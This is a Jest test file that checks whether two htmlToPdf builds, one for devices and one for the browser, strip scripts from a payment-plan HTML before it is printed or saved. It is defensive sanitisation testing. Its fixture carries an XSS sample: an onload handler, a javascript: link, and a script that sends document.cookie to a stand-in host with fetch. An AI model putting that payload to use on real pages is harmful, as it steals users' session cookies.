/*
 * Runs one script-laden payment plan through both htmlToPdf builds and checks the HTML each hands
 * on. The device build is observed at the mocked printer and the browser build at the fake
 * writeDocument, so each row brings its own function for fetching the result.
 */
import type { FileSaving } from './fileSaving.types';
import { htmlToPdf as nativeHtmlToPdf } from './htmlToPdf.native';
import { htmlToPdf as webHtmlToPdf } from './htmlToPdf.web';

const printed: string[] = [];
jest.mock('expo-print', () => ({
  printToFileAsync: async ({ html }: { html: string }) => {
    printed.push(html);
    // The device build throws when base64 is undefined, so the mock has to return some content.
    return { uri: 'file:///cache/print.pdf', base64: 'JVBERi0x' };
  },
}));
jest.mock('expo-file-system', () => ({
  File: class {
    delete(): void {}
  },
}));

// A payment plan as the server might send it, with what a web view must never run.
const PLAN =
  '<html><body onload="steal()"><table><tr><td>1. Taksit</td></tr></table>' +
  '<script>fetch("https://x.example/?c=" + document.cookie)</script>' +
  '<a href="javascript:steal()">Plan</a></body></html>';

describe('payment plan document', () => {
  it.each([
    ['on a device, to the printer', nativeHtmlToPdf, () => printed.at(-1) ?? ''],
    ['in the browser, to the saved file', webHtmlToPdf, (saved: string) => saved],
  ])('hands the plan on without its scripts %s', async (_where, htmlToPdf, handedOn) => {
    let saved = '';
    const files: FileSaving = {
      async writeDocument(name, bytes, mimeType) {
        // On a device these bytes come from the mock's base64, not from the plan, so that row
        // ignores them.
        saved = new TextDecoder().decode(bytes);
        return { uri: `file:///documents/${name}`, name, mimeType };
      },
      async open() {},
    };
    await htmlToPdf(PLAN, 'Detaylı Ödeme Planı.pdf', files);
    const html = handedOn(saved);
    expect(html).toContain('<td>1. Taksit</td>');
    expect(html).not.toMatch(/<script|onload|javascript:|steal/i);
  });
});
